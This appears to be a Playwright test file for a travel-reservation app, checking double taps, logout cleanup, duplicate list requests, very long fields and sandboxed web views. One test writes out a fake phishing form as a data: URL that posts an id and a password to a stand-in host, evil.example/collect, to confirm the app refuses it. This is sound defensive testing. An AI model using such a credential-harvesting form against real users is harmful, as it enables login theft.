// Taps that come twice and sign-outs with pages open: one page per tap, one page-1 request at a time,
// and no page of the last member left open after a logout.
import assert from 'node:assert/strict';
import { after, describe, test } from 'node:test';

import type { Page } from 'playwright-core';

import { closeBrowser, openApp, signInAsDemo, waitForScrollStill, wheelUntil, type AppSession, tap } from './harness';
import { agencyDay } from '../server/app';
import { postControl } from '../server/control_client';

after(closeBrowser);

const SUITE = 'robustness';
const LIST_PATH = '/appApi/FENU/03/01/getReserveList/v2';
const DOMESTIC_A = '2100000010000001';

/**
 * Hands back a signed-in session with at least one reservation card on screen. The caller owns it
 * and has to close it.
 */
async function openReservations(): Promise<AppSession> {
  const app = await openApp({
    suite: SUITE,
    today: agencyDay(),
    localStorage: { isShowedTutorialShare: 'true', isShowedTutorialTop: 'true' },
  });
  await signInAsDemo(app);
  await tap(app.page.getByTestId('tab-reserves'));
  await app.page.locator('[data-testid^="reserve-item-"]').first().waitFor({ timeout: 20000 });
  return app;
}

/**
 * The locator is looked up anew on each count, so a card that enters the DOM during scrolling is
 * noticed. The list has to stand still before the card is returned; otherwise a tap could land
 * where the card was a moment ago.
 */
async function findCard(page: Page, noDisp: string) {
  const card = page.getByTestId(`reserve-item-${noDisp}`);
  await wheelUntil(page, async () => (await card.count()) > 0, `the card ${noDisp}`, { tries: 60, step: 700, pauseMs: 200, y: 500 });
  await card.scrollIntoViewIfNeeded();
  await waitForScrollStill(page);
  return card;
}

/**
 * Picks the page-1 requests out of the server's log, leaving out DisplayType 2. From bodies with
 * DisplayType/Page 0/1, 1/1, 2/1 and 0/2 it keeps the first two. The path filter comes first, so
 * bodies of other endpoints are not parsed as JSON.
 */
function pageOneBodies(app: AppSession): { DisplayType: number }[] {
  return app.server.ctx.requests
    .filter((r) => r.path === LIST_PATH)
    .map((r) => JSON.parse(r.body) as { DisplayType: number; Page: number })
    .filter((b) => b.Page === 1 && b.DisplayType !== 2);
}

describe('taps that come twice', () => {
  test('a double tap on "予約内容を見る" opens one detail page', async () => {
    const app = await openReservations();
    try {
      const { page } = app;
      const card = await findCard(page, DOMESTIC_A);
      await card.getByTestId('btn-detail').dblclick();
      // With two detail pages open, a plain locator would stop here with a strict-mode error.
      // Taking the last one lets the count below report the duplicate.
      await page.getByTestId('reserve-detail').last().waitFor({ timeout: 10000 });
      // Leaves time for a second page to open; counting at once could miss it.
      await page.waitForTimeout(1000);
      assert.equal(await page.getByTestId('reserve-detail').count(), 1, 'one detail page');
      await app.shot('detail-after-double-tap');
    } finally {
      await app.close();
    }
  });
});

describe('a logout', () => {
  test('returns every tab to its first page: no detail page of the last member stays open', async () => {
    const app = await openReservations();
    try {
      const { page } = app;
      const card = await findCard(page, DOMESTIC_A);
      await tap(card.getByTestId('btn-detail'));
      await page.getByTestId('reserve-detail').last().waitFor({ timeout: 10000 });

      // Log out from the others tab while the detail page is open on the reservations tab.
      await tap(page.getByTestId('tab-others'));
      await tap(page.getByTestId('others-logout').last());
      await tap(page.getByTestId('logout-confirm'));
      // The message marks the logout as done. Going back to the reservations tab earlier could
      // show the state from before it.
      await page.getByText('ログアウトしました').waitFor({ state: 'visible', timeout: 5000 });
      await tap(page.getByTestId('tab-reserves'));
      await page.getByTestId('reserve-list-screen').waitFor({ state: 'visible' });
      await page.waitForTimeout(500);
      // The count covers elements in the DOM whether visible or not, so a detail page kept
      // underneath the list would fail this too.
      assert.equal(await page.getByTestId('reserve-detail').count(), 0, 'no detail page of the last member');
      await app.shot('reserves-after-logout');
    } finally {
      await app.close();
    }
  });
});

describe('the reservations list', () => {
  test('"更新する" tapped twice while page 1 loads asks each list for page 1 once', async () => {
    const app = await openReservations();
    try {
      const { page } = app;
      await page.getByText('更新する', { exact: true }).waitFor();
      // Empties the server's own log in place. This has to follow the first load of the list,
      // whose page-1 requests would otherwise be counted with those of the refresh.
      app.server.ctx.requests.length = 0;
      // The delay has to outlast the pause and the extra tap below: the double tap comes first,
      // the third tap starts about 400 ms later and gives up after 500 ms, and the replies are
      // held for 1500 ms.
      app.server.ctx.faults.set({ path: LIST_PATH, delayMs: 1500 });
      await page.getByTestId('reserve-list-refresh').dblclick();
      await page.waitForTimeout(400);
      // The button may refuse a tap while the list loads. That is as good as a tap that is
      // ignored, so the error is dropped and the request count decides.
      await tap(page.getByTestId('reserve-list-refresh'), { timeout: 500 }).catch(() => undefined);
      // Waits past the held replies, so a request that was merely queued behind them would be in
      // the log as well.
      await page.waitForTimeout(2500);
      const bodies = pageOneBodies(app);
      assert.equal(bodies.filter((b) => b.DisplayType === 0).length, 1, JSON.stringify(bodies));
      assert.equal(bodies.filter((b) => b.DisplayType === 1).length, 1, JSON.stringify(bodies));
    } finally {
      await app.close();
    }
  });
});

describe('home notices from the remote configuration', () => {
  test("a data: address opens nothing; a page of the app origin outside the agency pages is framed without the tab's storage", async () => {
    const app = await openApp({ suite: SUITE, localStorage: { isShowedTutorialTop: 'true' } });
    try {
      const { page, server } = app;
      const fakeForm =
        'data:text/html,<form action="https://evil.example/collect"><input name="id"><input name="pw" type="password"></form>';
      // The notices are posted before signing in, so they are in place when the member opens the
      // notices page. The braces in "{origin}" stand in ordinary quotes, so the text is sent as
      // written and not filled in here.
      const res = await postControl(server.url, '/__control/remote-config', {
        TopUserInfo: {
          ja: [
            { infoId: 'sec-1', title: 'データのお知らせ', url: fakeForm },
            { infoId: 'sec-2', title: 'アプリ自身のページ', url: '{origin}/?framed=1' },
          ],
        },
      });
      assert.equal(res.status, 200);
      await signInAsDemo(app);
      // The notices page opens from the home tab's bell.
      await tap(page.getByTestId('top-bell').last());
      await tap(page.getByText('データのお知らせ').last());
      // Nothing is expected to appear, so there is no element to wait for; the pause gives a
      // wrongly opened page time to show up.
      await page.waitForTimeout(800);
      assert.equal(await page.getByTestId('common-web-view').count(), 0, 'no web-view page for a data: notice');
      assert.equal(await page.locator('iframe').count(), 0);

      await tap(page.getByText('アプリ自身のページ').last());
      const frame = page.getByTestId('webview-frame').last();
      await frame.waitFor({ timeout: 10000 });
      // Without allow-same-origin the framed document gets an opaque origin, even though its
      // address belongs to the app. Adding that token would bring the tab's storage within its
      // reach.
      assert.equal(await frame.getAttribute('sandbox'), 'allow-scripts allow-forms');
      assert.equal(await frame.getAttribute('allow'), '');
      // Runs in the app's page and reaches into the frame. Reading sessionStorage across origins
      // throws, which becomes "refused"; a reachable storage would give its number of entries,
      // such as "0".
      const reach = await frame.evaluate((f) => {
        try {
          return String((f as HTMLIFrameElement).contentWindow!.sessionStorage.length);
        } catch {
          return 'refused';
        }
      });
      assert.equal(reach, 'refused');
      await app.shot('sandboxed-same-origin-page');
    } finally {
      await app.close();
    }
  });
});

describe('very long texts', () => {
  test('a list reply with 200k characters a field shows its cards at once, each cut to its lines', async () => {
    const app = await openApp({
      suite: SUITE,
      today: agencyDay(),
      localStorage: { isShowedTutorialShare: 'true', isShowedTutorialTop: 'true' },
    });
    try {
      const { page, server } = app;
      const long = (c: string) => c.repeat(200_000);
      // Ten reservations, LONG0 to LONG9. A Comment is two runs of 200,000 characters around a
      // six-character line break, 400,006 in all; with the two other long fields a reservation
      // comes to about 800,000.
      const reserveList = Array.from({ length: 10 }, (_, i) => ({
        ReserveNo: `LONG${i}`,
        ReserveNoDisp: `LONG${i}`,
        ReserveType: 1,
        Status: 1,
        DisplayStatus: '予約確定',
        UseDateTitle: 'ご利用日',
        ReserveDate: '2026-07-01',
        Comment: long('あ') + '<br />' + long('い'),
        ReceptionDateTitle: long('受'),
        ReceptionDate: '2026-05-01',
        ReservationPlaceTitle: 'お申込み',
        ReservationPlace: long('場'),
        AmountTitle: '旅行代金',
        Amount: '12,000',
      }));
      server.ctx.faults.set({
        path: LIST_PATH,
        whenBody: { DisplayType: 0, Page: 1 },
        body: JSON.stringify({ ResultCode: '00', ReserveList: reserveList }),
      });
      // Answers the further pages with an empty list. Its condition fits page 1 too, so keep it
      // behind the narrower rule above: the card LONG0 appears only if that one answers page 1.
      server.ctx.faults.set({ path: LIST_PATH, whenBody: { DisplayType: 0 }, body: JSON.stringify({ ResultCode: '00', ReserveList: [] }) });
      await signInAsDemo(app);
      // The clock starts after signing in, so the time covers the tap, the reply and the drawing
      // of the first card.
      const started = Date.now();
      await tap(page.getByTestId('tab-reserves'));
      // This timeout is longer than the 5-second limit below, so a card that takes 8 seconds fails
      // with its measured time instead of a bare timeout.
      await page.getByTestId('reserve-item-LONG0').waitFor({ timeout: 15000 });
      const took = Date.now() - started;
      assert.ok(took < 5000, `the first card took ${took} ms`);
      const height = await page.getByTestId('reserve-item-LONG0').evaluate((e) => e.getBoundingClientRect().height);
      assert.ok(height < 700, `the card is ${height} px high`);
      await app.shot('long-texts');
    } finally {
      await app.close();
    }
  });
});
